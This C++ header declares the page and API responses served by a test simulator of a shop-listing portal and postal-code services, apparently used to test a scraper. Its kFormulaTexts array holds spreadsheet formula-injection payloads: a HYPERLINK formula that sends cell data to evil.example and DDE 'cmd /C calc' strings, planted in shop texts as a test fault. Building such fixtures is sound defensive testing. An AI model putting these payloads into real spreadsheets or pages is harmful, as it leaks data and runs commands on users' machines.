// The bodies the simulator serves, each built from the world model (UTF-8).
#pragma once

#include <array>
#include <optional>
#include <string>
#include <string_view>

#include "sim/world.h"

namespace zlv::sim {

// Whether a page's shop texts are as the model has them, or each begins with one of the
// spreadsheet formulas below (the "formula" fault).
enum class Texts { kPlain, kFormulas };

// Put in front of the texts in turn; raw in the HTML, as a hostile page would have them.
inline constexpr std::array<std::string_view, 4> kFormulaTexts = {
    R"(=HYPERLINK("https://evil.example/?"&A1,"Click"))",
    R"(+cmd|' /C calc'!A0)",
    R"(@SUM(1+1)*cmd|' /C calc'!A0)",
    "-2+3",
};

// Answer of the portal's address API to a form body "&zip=NNNNNNN": one line of JSON.
std::string AddressAnswerJson(const World& world, std::string_view formBody);

// Listing page of a listing path (area code, optionally "/" genre code); nullopt: no such page.
// With formulas, every shop name.
std::optional<std::string> ListingPage(const World& world, std::string_view listingPath,
                                       Texts texts = Texts::kPlain);
// The genre index of a portal genre code, or nullopt.
std::optional<int> GenreIndexOfCode(std::string_view code);

// Detail page of a shop ID; nullopt: no such shop. With formulas, the menu-link name, the
// introduction and each item but the address (whose postal look-up must still work).
std::optional<std::string> DetailPage(const World& world, std::string_view shopId,
                                      Texts texts = Texts::kPlain);

// Address-to-postal-code service answer for a decoded query (UTF-8).
std::string PostalLookupAnswer(const World& world, std::string_view query);

// National postal-code search site: the page for a decoded query string's parameters.
std::string PostalSitePage(const World& world, std::string_view rawQuery);

// A plain page for errors and the portal's front page.
std::string SimplePage(const std::string& title, const std::string& text);

}  // namespace zlv::sim
